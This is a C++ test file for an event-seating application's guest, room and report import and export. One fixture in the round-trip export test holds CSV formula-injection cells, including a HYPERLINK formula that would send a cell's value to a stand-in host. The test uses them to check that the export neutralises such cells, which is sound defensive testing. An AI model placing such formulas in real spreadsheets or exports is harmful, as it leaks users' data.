// The main window's imports and exports: guest lists through the clipboard and text
// files with the import and export dialogs, the import settings kept over a restart,
// rooms to and from room files, and report definitions.

#include "support/appfixture.h"

#include "app/importconfig.h"
#include "app/importexport.h"
#include "core/dataset.h"
#include "core/inifiles.h"
#include "core/logger.h"
#include "core/longjob.h"
#include "core/paths.h"
#include "core/uil.h"
#include "event/eventdata.h"
#include "event/guestdata.h"
#include "event/importhost.h"
#include "event/rooms.h"
#include "event/ui/roomactions.h"
#include "forms/ui/compositefields.h"
#include "forms/ui/dynframe.h"
#include "forms/ui/gridcontrols.h"
#include "model/roomgroup.h"
#include "reports/export.h"
#include "roomview/tableview.h"

#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QLocale>

#include <algorithm>
#include <cstdio>
#include <cstdlib>
#include <filesystem>

using namespace qv;
using namespace qv::testing;
namespace fs = std::filesystem;

namespace {

std::string PngPath(const std::string& name) { return std::string(std::getenv("QV_BINARY_DIR")) + "/" + name; }

// The main window stays the import host; its messages are recorded instead of shown.
class TRecordingImportHost : public IQVImportHost {
public:
    explicit TRecordingImportHost(IQVImportHost* inner) : FInner(inner) { SetImportHost(this); }
    ~TRecordingImportHost() override { SetImportHost(FInner); }
    void SetInImport(bool v) override { FInner->SetInImport(v); }
    void BeginListUpdate() override { FInner->BeginListUpdate(); }
    void EndListUpdate() override { FInner->EndListUpdate(); }
    void SetBusyCursor(bool b) override { FInner->SetBusyCursor(b); }
    IQVImportProgress* ImportProgress() override { return nullptr; }
    void PromptInfo(const std::string& id, const TImportArgs&) override { Prompts.push_back(id); }
    void PromptWarning(const std::string& id, const TImportArgs&) override { Prompts.push_back(id); }
    bool PromptYesNo(const std::string& id, const TImportArgs&) override
    {
        Prompts.push_back(id);
        return true;
    }
    TImportAnswer PromptYesNoAll(const std::string& id, const TImportArgs&) override
    {
        Prompts.push_back(id);
        return TImportAnswer::YesToAll;
    }
    void ShowLogWindow() override {}
    std::vector<std::string> Prompts;

private:
    IQVImportHost* FInner;
};

class ImportExportTest : public TAppTest {
protected:
    void SetUp() override
    {
        TAppTest::SetUp();
        Host = std::make_unique<TRecordingImportHost>(GetImportHost());
    }
    void TearDown() override
    {
        ShellModalRunner() = [](QDialog& d) { return d.exec(); };
        CSVExportRunner() = nullptr;
        ReportDefinitionWriter() = nullptr;
        QApplication::clipboard()->clear();
        Host.reset();
        TAppTest::TearDown();
    }
    void Remake()
    {
        Host.reset();
        MakeForm();
        Host = std::make_unique<TRecordingImportHost>(GetImportHost());
    }
    void Run(const char* command)
    {
        Form->UpdateActions();
        QAction* a = Form->FindAction(command);
        ASSERT_NE(a, nullptr) << command;
        a->trigger();
    }
    // The import dialog answers as edit says, then with the button named.
    void AnswerImport(std::function<void(TFormDataImport&)> edit, const char* button)
    {
        ShellModalRunner() = [this, edit, button](QDialog& d) {
            ++DialogsShown;
            auto& dialog = dynamic_cast<TFormDataImport&>(d);
            if (edit)
                edit(dialog);
            dialog.Action(button)->trigger();
            return d.result();
        };
    }
    TGenericDataSet& ImportData() { return *Form->GetDataSetByName("IMPORTDATA"); }
    std::unique_ptr<TRecordingImportHost> Host;
    int DialogsShown = 0;
};

// A separator chosen in the dialog is stored as hexadecimal text and found again after
// a restart, for guests and for groups.
TEST_F(ImportExportTest, ClipboardImportKeepsItsSettingsOverARestart)
{
    QApplication::clipboard()->setText("First\tLast\r\nAnn\tLee\r\nBob\tMarley\r\n");
    AnswerImport(
        [](TFormDataImport& d) {
            // As the user would: the options chosen, the grids follow.
            TGenericDataSet& local = *d.Form()->localdata();
            for (const auto& [field, value] : {std::pair{"IMP_FIELDSEP", "\t"}, {"IMP_IGNOREFIRST", "1"},
                                               {"IMP_GROUPFIELDSEP", ";"}, {"IMP_COLMAPPING", "FIRSTNAME,SURNAME"}}) {
                local.SetField(field, value);
                d.Form()->updatefield(field, false);
            }
            d.SetGridData(true, true);
            auto* field = dynamic_cast<IQVImportGridField*>(d.Form()->GetField("IMP_COLMAPPING"));
            ASSERT_NE(field, nullptr);
            TImportGrid1* grid = field->ImportGrid();
            ASSERT_NE(grid, nullptr);
            EXPECT_EQ(grid->Data().ColumnCount(), 2) << "split at the tab";
            grid->SetDataColMapping("FIRSTNAME,SURNAME");
            local.SetField("IMP_COLMAPPING", grid->GetDataColMapping());
            d.Form()->SetModified(true);
            d.show();
            QApplication::processEvents();
            EXPECT_TRUE(d.grab().save(QString::fromStdString(PngPath("app_imp_config.png"))));
        },
        "CLOSE_OK");
    Run("IMPORTGUESTLIST_CLIP");
    EXPECT_EQ(DialogsShown, 1);
    EXPECT_EQ(GuestNames(), (std::vector<std::string>{"Ann|Lee", "Bob|Marley"}));
    EXPECT_EQ(ImportData().GetField("IMP_GROUPIMPORT"), "0");

    const std::string ini = ReadAll(GetUserConfigPath("qvuser.ini"));
    EXPECT_NE(ini.find("FieldSeparator=09"), std::string::npos) << ini;
    EXPECT_NE(ini.find("FieldSeparator=3B"), std::string::npos) << ini;
    Remake();
    EXPECT_EQ(ImportData().GetField("IMP_FIELDSEP"), "\t");
    EXPECT_EQ(ImportData().GetField("IMP_GROUPFIELDSEP"), ";");
    EXPECT_EQ(ImportData().GetField("IMP_IGNOREFIRST"), "1");
    EXPECT_EQ(ImportData().GetField("IMP_COLMAPPING"), "FIRSTNAME,SURNAME");
}

TEST_F(ImportExportTest, EmptyClipboardShowsNoDialog)
{
    AnswerImport({}, "CLOSE_OK");
    for (const char* text : {"", "\r\n\r\n", "\n"}) {
        QApplication::clipboard()->setText(text);
        Form->FindAction("IMPORTGUESTLIST_CLIP")->trigger();
    }
    EXPECT_EQ(DialogsShown, 0);
    EXPECT_TRUE(GuestNames().empty());

    // The command follows the clipboard.
    QAction* command = Form->FindAction("IMPORTGUESTLIST_CLIP");
    QApplication::clipboard()->setText("Ann,Lee");
    Form->UpdateActions();
    EXPECT_TRUE(command->isEnabled());
    QApplication::clipboard()->clear();
    Form->UpdateActions();
    EXPECT_FALSE(command->isEnabled());
}

// The group button stores "1" even though the clipboard holds guests; the rows become
// groups.
TEST_F(ImportExportTest, GroupButtonStoresOneAndImportsGroups)
{
    QApplication::clipboard()->setText("Family Lee,2,1\r\n");
    AnswerImport(
        [](TFormDataImport& d) {
            d.Form()->localdata()->SetField("IMP_GROUPCOLMAPPING", "GROUPNAME,NUM_OF_GROUPMALES,NUM_OF_GROUPFEMALES");
            d.Form()->SetModified(true);
        },
        "CLOSE_OK_GROUP");
    Run("IMPORTGUESTLIST_CLIP");
    EXPECT_EQ(ImportData().GetField("IMP_GROUPIMPORT"), "1");
    EXPECT_EQ(Form->Event()->GetGuestList().GetCount(), 3);
}

TEST_F(ImportExportTest, CancelImportsNothingAndKeepsTheSettings)
{
    QApplication::clipboard()->setText("Ann,Lee\r\n");
    ImportData().SetField("IMP_FIELDSEP", ",");
    AnswerImport([](TFormDataImport& d) { d.Form()->localdata()->SetField("IMP_FIELDSEP", ";"); }, "CLOSE_CANCEL");
    Run("IMPORTGUESTLIST_CLIP");
    EXPECT_EQ(DialogsShown, 1);
    EXPECT_TRUE(GuestNames().empty());
    EXPECT_EQ(ImportData().GetField("IMP_FIELDSEP"), ",");
}

// A file without byte-order mark is UTF-8 when it is valid UTF-8, else Windows-1252;
// a mark decides on its own. The dialog's grid tells which it took.
TEST_F(ImportExportTest, FileImportReadsTheFilesEncoding)
{
    struct Case {
        const char* name;
        std::string bytes;
        const char* note;
    };
    const Case cases[] = {
        {"utf8.csv", "Zo\xC3\xAB,Lee\r\n", "UTF-8"},
        {"bom.csv", "\xEF\xBB\xBFZo\xC3\xAB,Lee\r\n", "UTF-8"},
        {"cp1252.csv", "Zo\xEB,Lee\r\n", "Windows-1252"},
        {"utf16.csv", std::string("\xFF\xFEZ\0o\0\xEB\0,\0L\0e\0e\0", 16), "UTF-16"},
    };
    ImportData().SetField("IMP_COLMAPPING", "FIRSTNAME,SURNAME");
    ImportData().SetField("IMP_FIELDSEP", ",");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        WriteAll(Path(c.name), c.bytes);
        std::string note;
        AnswerImport(
            [&note](TFormDataImport& d) {
                if (auto* grid = d.Form()->findChild<TImportGrid1*>())
                    note = grid->EncodingNote().toStdString();
            },
            "CLOSE_OK");
        Dialogs->Files.push_back(Path(c.name));
        Run("IMPORTGUESTLIST_FILE");
        EXPECT_NE(note.find(c.note), std::string::npos) << note;
        ASSERT_FALSE(GuestNames().empty());
        EXPECT_EQ(GuestNames().back(), "Zo\xC3\xAB|Lee");
    }
    EXPECT_TRUE(Dialogs->Errors.empty());
}

// A file's numbers are in the fixed form whatever the user's locale: a guest's number
// column keeps the file's text as it stands, never read or rewritten in the locale.
TEST_F(ImportExportTest, FileImportKeepsANumberColumnAsTheFileHasItUnderEveryLocale)
{
    const std::string arabic125 = "\xD9\xA1\xD9\xA2\xD9\xAB\xD9\xA5";
    WriteAll(Path("fees.csv"), "Anna,Lee,12.5\r\nBob,Wu," + arabic125 + "\r\nCleo,Park,\"1.234,5\"\r\n");
    ImportData().SetField("IMP_COLMAPPING", "FIRSTNAME,SURNAME,FEE");
    ImportData().SetField("IMP_FIELDSEP", ",");
    for (const char* locale : {"de_DE", "ar_EG", "fa_IR", "bn_BD"}) {
        SCOPED_TRACE(locale);
        QLocale::setDefault(QLocale(locale));
        TGuestList& list = Form->Event()->GetGuestList();
        const int32_t before = list.GetCount();
        AnswerImport(nullptr, "CLOSE_OK");
        Dialogs->Files.push_back(Path("fees.csv"));
        Run("IMPORTGUESTLIST_FILE");
        std::vector<std::string> fees;
        for (int32_t i = before; i < list.GetCount(); ++i)
            fees.push_back(list.GetGuest(i)->GetDataset()->GetField("FEE"));
        EXPECT_EQ(fees, (std::vector<std::string>{"12.5", arabic125, "1.234,5"}));
    }
    QLocale::setDefault(QLocale::c());
    EXPECT_TRUE(Dialogs->Errors.empty());
}

TEST_F(ImportExportTest, ImportStartedTakesTheFileNameAsText)
{
    EXPECT_EQ(FormatLogMessage("IMPORT_STARTED %d", {std::string("/tmp/guests.csv")}),
              "Import of the file \"/tmp/guests.csv\" started");
}

// The dialog's group button takes a file's rows as groups, as it does for the clipboard:
// no nameless guests, no header line as a guest.
TEST_F(ImportExportTest, FileImportOfGroupsMakesGroups)
{
    WriteAll(Path("groups.csv"), "Group,Men,Women\r\nFamily Lee,2,1\r\nFamily Wu,1,0\r\n");
    AnswerImport(
        [](TFormDataImport& d) {
            d.Form()->localdata()->SetField("IMP_GROUPCOLMAPPING", "GROUPNAME,NUM_OF_GROUPMALES,NUM_OF_GROUPFEMALES");
            d.Form()->localdata()->SetField("IMP_GROUPIGNOREFIRST", "1");
            d.Form()->SetModified(true);
        },
        "CLOSE_OK_GROUP");
    Dialogs->Files.push_back(Path("groups.csv"));
    Run("IMPORTGUESTLIST_FILE");
    EXPECT_TRUE(Dialogs->Errors.empty());
    TGuestGroupList& groups = Form->Event()->GetGuestGroupList();
    ASSERT_EQ(groups.GetCount(), 2);
    EXPECT_EQ(groups.GetGroup(0)->GetGuestName(), "Family Lee");
    EXPECT_EQ(groups.GetGroup(1)->GetGuestName(), "Family Wu");
    EXPECT_EQ(groups.GetGroup(0)->GetGuestCount() + groups.GetGroup(1)->GetGuestCount(), 4);
    EXPECT_EQ(GuestNames().size(), 4u) << "the groups' members, nobody else";
}

// A mapping that names no field imports nothing and says why, from either source and
// with either button.
TEST_F(ImportExportTest, ImportWithoutMappedColumnIsRefused)
{
    WriteAll(Path("g.csv"), "Ann,Lee\r\nBob,Marley\r\n");
    for (const char* command : {"IMPORTGUESTLIST_CLIP", "IMPORTGUESTLIST_FILE"})
        for (const char* button : {"CLOSE_OK", "CLOSE_OK_GROUP"})
            for (const char* mapping : {"", ",", " , ,"}) {
                SCOPED_TRACE(std::string(command) + " " + button + " '" + mapping + "'");
                Dialogs->Errors.clear();
                QApplication::clipboard()->setText("Ann,Lee\r\nBob,Marley\r\n");
                Dialogs->Files = {Path("g.csv")};
                AnswerImport(
                    [mapping](TFormDataImport& d) {
                        d.Form()->localdata()->SetField("IMP_COLMAPPING", mapping);
                        d.Form()->localdata()->SetField("IMP_GROUPCOLMAPPING", mapping);
                        d.Form()->SetModified(true);
                    },
                    button);
                Run(command);
                ASSERT_EQ(Dialogs->Errors.size(), 1u);
                EXPECT_NE(Dialogs->Errors[0].find("no column is mapped"), std::string::npos) << Dialogs->Errors[0];
                EXPECT_TRUE(GuestNames().empty());
                EXPECT_EQ(Form->Event()->GetGuestGroupList().GetCount(), 0);
                EXPECT_TRUE(Host->Prompts.empty());
            }
}

// Settings that cannot be saved do not hide a finished import: its result comes first,
// the settings failure follows as a warning.
TEST_F(ImportExportTest, UnsavableSettingsWarnAfterTheResult)
{
    // A folder where the settings file should be: it can be neither read nor replaced.
    const fs::path ini = GetUserConfigPath("qvuser.ini");
    fs::remove(ini);
    fs::create_directories(ini / "in-the-way");
    WriteAll(Path("g.csv"), "Ann,Lee\r\nBob,Marley\r\n");
    ImportData().SetField("IMP_COLMAPPING", "FIRSTNAME,SURNAME");
    ImportData().SetField("IMP_FIELDSEP", ",");
    AnswerImport({}, "CLOSE_OK");
    size_t expected = 0;
    for (const char* command : {"IMPORTGUESTLIST_FILE", "IMPORTGUESTLIST_CLIP"}) {
        SCOPED_TRACE(command);
        Host->Prompts.clear();
        QApplication::clipboard()->setText("Cy,Young\r\n");
        Dialogs->Files = {Path("g.csv")};
        Run(command);
        expected += std::string(command) == "IMPORTGUESTLIST_FILE" ? 2 : 1;
        EXPECT_EQ(GuestNames().size(), expected);
        EXPECT_EQ(Host->Prompts, (std::vector<std::string>{"IMPORT_INS_RESULT_OK", "IMPORT_SETTINGS_NOT_SAVED"}));
        EXPECT_TRUE(Dialogs->Errors.empty());
    }
    EXPECT_FALSE(GetUILText("PROMPT_TEXTS", "IMPORT_SETTINGS_NOT_SAVED", "").empty());
}

// The program's own export, read back by its own import into a new event, gives the
// same guests: dates with old years, times with midnight, values shown by their texts
// (roles by their names), money, flags and text that needs quoting.
TEST_F(ImportExportTest, OwnExportReadsBackAsTheSameGuests)
{
    const std::vector<std::string> fields = {"SURNAME", "FIRSTNAME", "BIRTHDATE", "ARRIVAL",  "ARRIVAL_TIME",
                                             "COUNTRY", "GENDER",    "LANGUAGE",  "MENUE",    "DRINK",
                                             "FEE",     "AGE",       "INVITED",   "CONFIRMED", "CANCELLED",
                                             "STREET",  "CITY",      "EVENTROLE"};
    // As the guest editor stores them.
    const std::vector<std::vector<std::string>> guests = {
        {"Lee", "Ann", "1980-05-17", "2024-06-01", "1899-12-30T18:30:00.000Z", "DE", "NONBINARY", "DE",
         "MENU_VEGAN", "DRINK_WINE", "125.50", "44", "1", "0", "0", "Main St. 1, \"Rear\"\r\nFloor 2", "Bonn", "3"},
        {"Old", "Otto", "1905-01-02", "2024-06-01T18:30:00", "1899-12-30T00:00:00.000Z", "FR", "FEMALE", "FR",
         "MENU_FISH", "DRINK_SOFT", "0", "119", "0", "1", "0", "Rue \"A\", 3", "Paris", "5"},
        {"Wu", "Mei", "2001-12-31", "2024-06-02", "1899-12-30T07:05:00.000Z", "AT", "MALE", "EN",
         "MENU_MEAT", "DRINK_BEER", "-3.25", "22", "0", "0", "1", "\xE9\x95\xB7\xE5\xAE\x89\xE8\xA1\x97 5",
         "\xE6\x9D\xB1\xE4\xBA\xAC", ""},
        {"Ng", "Kim", "", "", "", "", "MALE", "DE", "", "", "", "", "1", "1", "0", "", "", "2"},
        {"Zo\xC3\xAB, Jr.", "Eve", "1999-02-28", "2024-06-03T23:59:00", "1899-12-30T23:59:00.000Z", "Narnia",
         "FEMALE", "EN", "MENU_VEGETARIAN", "DRINK_WINE", "1000000", "0", "1", "0", "0", "a,b;c\td", "x", "6"},
        // Formula-like cells go out guarded and come back as they were.
        {"=HYPERLINK(\"http://x.test/?\"&B2,\"open\")", "@SUM(A1)", "", "", "", "", "NOTDEF", "EN", "", "",
         "-12.50", "", "1", "0", "0", "+49 30 1234-56", "'=1+1", ""},
    };
    // A new event has the shipped roles, 2, 3, 5 and 6 among them.
    Run("NEWEVENT");
    for (const auto& values : guests) {
        TQV_Guest* g = Form->Event()->AddNewGuest();
        for (size_t f = 0; f < fields.size(); ++f)
            g->GetDataset()->SetField(fields[f], values[f]);
    }

    std::string columns;
    for (const std::string& f : fields)
        columns += (columns.empty() ? "" : ",") + f;
    CSVExportRunner() = [](const TGenericDataSet& d) { return GetCSVExporter().ExecuteExport(d); };
    ShellModalRunner() = [&columns](QDialog& d) {
        auto& dialog = dynamic_cast<TFormDataExport&>(d);
        dialog.Form()->localdata()->SetField("RPT_GUESTLIST_COLS", columns);
        dialog.Action("CLOSE_OK")->trigger();
        return d.result();
    };
    Dialogs->Files.push_back(Path("guests.csv"));
    Run("EXPORTGUESTLIST_FILE");
    ASSERT_TRUE(Dialogs->Errors.empty()) << Dialogs->Errors[0];
    const std::string csv = ReadAll(Path("guests.csv"));
    EXPECT_NE(csv.find("1905-01-02"), std::string::npos) << csv;
    EXPECT_NE(csv.find("\"'=HYPERLINK("), std::string::npos) << csv;
    EXPECT_NE(csv.find(",'@SUM(A1),"), std::string::npos) << csv;
    EXPECT_NE(csv.find(",+49 30 1234-56,''=1+1,"), std::string::npos) << csv;
    const IQVRole* vip = Form->GetRoleConfig()->FindRoleByID(3);
    ASSERT_NE(vip, nullptr);
    EXPECT_NE(csv.find("," + vip->GetDisplayName()), std::string::npos) << "the role by its name\n" << csv;

    Form->SetEModified(false);
    Run("NEWEVENT");
    ASSERT_TRUE(GuestNames().empty());
    ImportData().SetField("IMP_COLMAPPING", columns);
    ImportData().SetField("IMP_FIELDSEP", ",");
    ImportData().SetField("IMP_IGNOREFIRST", "1");
    AnswerImport({}, "CLOSE_OK");
    Dialogs->Files.push_back(Path("guests.csv"));
    Run("IMPORTGUESTLIST_FILE");
    ASSERT_TRUE(Dialogs->Errors.empty()) << Dialogs->Errors[0];

    TGuestList& list = Form->Event()->GetGuestList();
    ASSERT_EQ(list.GetCount(), int32_t(guests.size())) << csv;
    for (const auto& values : guests) {
        SCOPED_TRACE(values[0]);
        const TGenericDataSet* found = nullptr;
        for (int32_t i = 0; i < list.GetCount(); ++i)
            if (list.GetGuest(i)->GetDataset()->GetField("SURNAME") == values[0])
                found = list.GetGuest(i)->GetDataset();
        ASSERT_NE(found, nullptr) << csv;
        for (size_t f = 0; f < fields.size(); ++f)
            EXPECT_EQ(found->GetField(fields[f]), values[f]) << fields[f] << "\n" << csv;
    }
}

// A country read back by its text is the code again, so the language it gives a new
// guest is the one its code gives.
TEST_F(ImportExportTest, CountryShownByItsTextKeepsTheLanguage)
{
    WriteAll(Path("c.csv"), "Lee,German\r\nWu,french\r\nNg,Narnia\r\n");
    ImportData().SetField("IMP_COLMAPPING", "SURNAME,COUNTRY");
    ImportData().SetField("IMP_FIELDSEP", ",");
    AnswerImport({}, "CLOSE_OK");
    Dialogs->Files.push_back(Path("c.csv"));
    Run("IMPORTGUESTLIST_FILE");
    TGuestList& list = Form->Event()->GetGuestList();
    ASSERT_EQ(list.GetCount(), 3);
    std::vector<std::string> got;
    for (int32_t i = 0; i < list.GetCount(); ++i)
        got.push_back(list.GetGuest(i)->GetDataset()->GetField("COUNTRY") + " " +
                      list.GetGuest(i)->GetDataset()->GetField("LANGUAGE"));
    EXPECT_EQ(got, (std::vector<std::string>{"DE de", "FR en", "Narnia en"}));
}

// Errors of reading are shown at the command's boundary; nothing is imported.
TEST_F(ImportExportTest, UnreadableFileShowsTheError)
{
    WriteAll(Path("binary.csv"), std::string("Ann\0Lee\r\n", 9));
    AnswerImport({}, "CLOSE_OK");
    for (const std::string& f : {Path("binary.csv"), Path("missing.csv")}) {
        Dialogs->Files.push_back(f);
        Run("IMPORTGUESTLIST_FILE");
    }
    EXPECT_EQ(Dialogs->Errors.size(), 2u);
    EXPECT_EQ(DialogsShown, 0);
    EXPECT_TRUE(GuestNames().empty());
}

// While a seating run or another import is active, the imports do nothing.
TEST_F(ImportExportTest, ImportsAreRefusedDuringALongJob)
{
    QApplication::clipboard()->setText("Ann,Lee\r\n");
    WriteAll(Path("g.csv"), "Ann,Lee\r\n");
    WriteAll(Path("room.qvr"), "<x/>");
    AnswerImport({}, "CLOSE_OK");
    {
        TLongJobScope job;
        Form->UpdateActions();
        for (const char* c : {"IMPORTGUESTLIST_CLIP", "IMPORTGUESTLIST_FILE", "IMPORTROOM"}) {
            EXPECT_FALSE(Form->FindAction(c)->isEnabled()) << c;
            Dialogs->Files = {Path("g.csv")};
            Form->FindAction(c)->trigger();
        }
    }
    EXPECT_EQ(DialogsShown, 0);
    EXPECT_TRUE(GuestNames().empty());
}

// The export writes UTF-8 with a byte-order mark (as the report window's export does)
// that Python's csv reads back; blanks only ask for no file.
TEST_F(ImportExportTest, FileExportWritesCsvWithMark)
{
    std::string sepSeen;
    CSVExportRunner() = [&sepSeen](const TGenericDataSet& d) {
        sepSeen = d.GetField("EXP_FIELDSEP");
        return std::vector<std::string>{"SURNAME,FIRSTNAME", "\"Lee, Jr.\",Zo\xC3\xAB", "Marley,Bob"};
    };
    ShellModalRunner() = [](QDialog& d) {
        auto& dialog = dynamic_cast<TFormDataExport&>(d);
        dialog.Form()->localdata()->SetField("EXP_FIELDSEP", ";");
        dialog.Action("CLOSE_OK")->trigger();
        return d.result();
    };
    Dialogs->Files.push_back(Path("out.csv"));
    Run("EXPORTGUESTLIST_FILE");
    EXPECT_EQ(sepSeen, ";");
    const std::string text = ReadAll(Path("out.csv"));
    EXPECT_EQ(text.rfind("\xEF\xBB\xBFSURNAME", 0), 0u) << "a byte-order mark, then the lines";
    const std::string cmd = "python3 -c \"import csv,sys; rows=list(csv.reader(open(sys.argv[1], newline='', "
                            "encoding='utf-8-sig'))); print(len(rows), rows[0][0], rows[1][0], rows[1][1])\" " +
                            Path("out.csv");
    FILE* p = ::popen(cmd.c_str(), "r");
    char buf[256] = {};
    ASSERT_NE(std::fgets(buf, sizeof buf, p), nullptr);
    ::pclose(p);
    EXPECT_EQ(std::string(buf), "3 SURNAME Lee, Jr. Zo\xC3\xAB\n");

    CSVExportRunner() = [](const TGenericDataSet&) { return std::vector<std::string>{"  ", "", "\t"}; };
    Dialogs->Files.push_back(Path("blank.csv"));
    Run("EXPORTGUESTLIST_FILE");
    EXPECT_EQ(Dialogs->Files.size(), 1u) << "no file was asked for";
    EXPECT_FALSE(fs::exists(Path("blank.csv")));
}

TEST_F(ImportExportTest, ClipboardExportPutsTheLines)
{
    CSVExportRunner() = [](const TGenericDataSet&) { return std::vector<std::string>{"A\tB", "1\t2"}; };
    ShellModalRunner() = [](QDialog& d) {
        dynamic_cast<TFormDataExport&>(d).Action("CLOSE_OK")->trigger();
        return d.result();
    };
    Run("EXPORTGUESTLIST_CLIP");
    EXPECT_EQ(QApplication::clipboard()->text().toStdString(), "A\tB\r\n1\t2\r\n");
}

// A room exports under its name with the text after the last dot replaced, into the
// last room folder; a second export keeps the first file as ".qvr.bak"; importing it
// adds a room with a view.
TEST_F(ImportExportTest, RoomExportAndImport)
{
    EXPECT_EQ(RoomFileNameProposal("Hall 1"), "Hall 1.qvr");
    EXPECT_EQ(RoomFileNameProposal("Hall 1.2"), "Hall 1.qvr");
    auto* rooms = dynamic_cast<TRoomList*>(Form->Event()->GetRoomList());
    ASSERT_NE(rooms, nullptr);
    TQV_Group* hall = rooms->AddRoom("Hall 1.2");
    const TRoomActions* actions = GetRoomActions(*hall->GetRoom());
    ASSERT_NE(actions, nullptr);
    const std::string folder = Path("rooms");
    fs::create_directories(folder);
    Form->SystemData().SetField("QVR_DATADIR", folder);
    const std::string file = folder + "/Hall 1.qvr";
    Form->UpdateActions();
    for (int i = 0; i < 2; ++i) {
        Dialogs->Files.push_back(file);
        actions->FExportAction->trigger();
        EXPECT_EQ(Dialogs->LastProposed, "Hall 1.qvr");
    }
    EXPECT_TRUE(fs::exists(file));
    EXPECT_TRUE(fs::exists(folder + "/Hall 1.qvr.bak"));

    EXPECT_EQ(Form->SystemData().GetField("QVR_DATADIR"), folder);
    const int32_t before = rooms->GetCount();
    Dialogs->Files.push_back(file);
    Run("IMPORTROOM");
    EXPECT_EQ(Dialogs->LastFolder, folder) << "the folder of the last room file";
    ASSERT_EQ(rooms->GetCount(), before + 1);
    EXPECT_EQ(rooms->GetRoomGroup(before)->GetObjectName(), "Hall 1.2");
    TQV_Group* imported = rooms->GetRoomGroup(before);
    EXPECT_TRUE(std::any_of(Form->TableViews().begin(), Form->TableViews().end(),
                            [imported](TTableView* v) { return v->Room() == imported; }))
        << "the imported room gets a view";
    EXPECT_TRUE(Form->GetEModified());

    // A file that does not read is shown as an error and adds no room.
    WriteAll(folder + "/broken.qvr", "<room><unclosed>");
    Dialogs->Files.push_back(folder + "/broken.qvr");
    Run("IMPORTROOM");
    EXPECT_EQ(rooms->GetCount(), before + 1);
    EXPECT_EQ(Dialogs->Errors.size(), 1u);
}

// Report definitions: the import adds the file's report and marks the event modified;
// the export writes through the report subsystem into the last report folder.
TEST_F(ImportExportTest, ReportDefinitionImport)
{
    const std::string folder = Path("reports");
    WriteAll(folder + "/list.qvx", "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<reports>"
                                   "<report guid=\"{6F9619FF-8B86-D011-B42D-00C04FC964FF}\" template=\"rpt_guestlist.xml\""
                                   " description=\"Guests\"/></reports>\n");
    Form->SetEModified(false);
    const int before = ReportCounter()(*Form->Event());
    Dialogs->Files.push_back(folder + "/list.qvx");
    Run("IMPORTREPORT");
    EXPECT_EQ(ReportCounter()(*Form->Event()), before + 1);
    EXPECT_EQ(Form->SystemData().GetField("QVX_DATADIR"), folder);
    EXPECT_TRUE(Form->GetEModified());
    EXPECT_TRUE(Dialogs->Errors.empty());
}

} // namespace
